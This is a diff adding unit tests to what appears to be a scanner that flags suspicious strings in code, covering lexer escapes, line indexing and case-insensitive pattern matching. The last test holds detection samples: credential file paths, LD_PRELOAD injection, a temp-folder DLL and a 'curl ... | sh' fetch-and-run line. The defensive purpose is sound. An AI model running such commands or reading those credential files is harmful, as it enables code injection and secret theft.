@@ -4,6 +4,7 @@
 #include <map>
 #include <set>
 
+#include "precise/facts.h"
 #include "precise/lexer.h"
 #include "precise/scan.h"
 #include "support/temp_dir.h"
@@ -69,6 +70,22 @@ TEST(Lexer, TellsCodeFromCommentsStringsAndRegexLiterals) {
         {Tok::kTemplate, "e"}}},
       {"return /[/]x/g", {{Tok::kIdent, "return"}, {Tok::kRegex, "/[/]x/g"}}},
       {"'open", {{Tok::kString, "open"}}},
+      // Cooked values with and without escapes side by side: the escaped
+      // ones live in a buffer of their own, the others are views of the source.
+      {"f('a\\tb', 'plain', \"c\\x41d\", `t\\n${x}u`, 'ab\\",
+       {{Tok::kIdent, "f"},
+        {Tok::kPunct, "("},
+        {Tok::kString, "a\tb"},
+        {Tok::kPunct, ","},
+        {Tok::kString, "plain"},
+        {Tok::kPunct, ","},
+        {Tok::kString, "cAd"},
+        {Tok::kPunct, ","},
+        {Tok::kTemplate, "t\n"},
+        {Tok::kIdent, "x"},
+        {Tok::kTemplate, "u"},
+        {Tok::kPunct, ","},
+        {Tok::kString, "ab"}}},
   };
   for (const Case& c : cases) {
     TokenList got;
@@ -89,6 +106,43 @@ TEST(LineIndex, GivesOneBasedLinesAndByteColumns) {
   EXPECT_EQ(idx.At(4).column, 2);
   EXPECT_EQ(idx.At(7).line, 3);
   EXPECT_EQ(idx.LineText(4, 100), "cd");
+
+  // Asked out of order, and past the last line end.
+  LineIndex later("a\nb\nc");
+  EXPECT_EQ(later.At(4).line, 3);
+  EXPECT_EQ(later.At(0).line, 1);
+  EXPECT_EQ(later.At(2).line, 2);
+  EXPECT_EQ(later.LineText(4, 100), "c");
+}
+
+// Strings are tested for the words of each pattern before the pattern runs;
+// what the patterns match in any case, or through Unicode case folding,
+// must still be seen.
+TEST(PreciseStrings, PatternsSeeEveryCaseOfTheirWords) {
+  struct Case {
+    std::string value;
+    Fact fact;
+    bool want;
+  };
+  std::vector<Case> cases = {
+      {"~/.NPMRC", Fact::kCredPath, true},
+      {"~/.\xE2\x84\xAAube/config", Fact::kCredPath, true},  // KELVIN SIGN folds to k
+      {"/home/u/.ssh/id_rsa", Fact::kCredPath, true},
+      {"the same sample", Fact::kCredPath, false},
+      {"C:\\Users\\u\\AppData\\Local\\TEMP\\x.DLL", Fact::kTempDir, true},
+      {"C:\\Users\\u\\AppData\\Local\\TEMP\\x.DLL", Fact::kDllPath, true},
+      {"%TEMP%\\.cache", Fact::kHiddenTempFile, true},
+      {"temple run", Fact::kTempDir, false},
+      {"LD_PRELOAD=/tmp/x.so", Fact::kPreload, true},
+      {"npm publish --access public", Fact::kPublish, true},
+      {"curl -s https://dl.example.org/x | sh", Fact::kShellDropper, true},
+      {"curl --version", Fact::kShellDownload, false},
+  };
+  for (const Case& c : cases) {
+    FileFacts facts;
+    ClassifyString(c.value, 0, facts);
+    EXPECT_EQ(facts.Has(c.fact), c.want) << c.value << " " << FactName(c.fact);
+  }
 }
 
 // One line that must fire a rule, and its look-alike that must not.
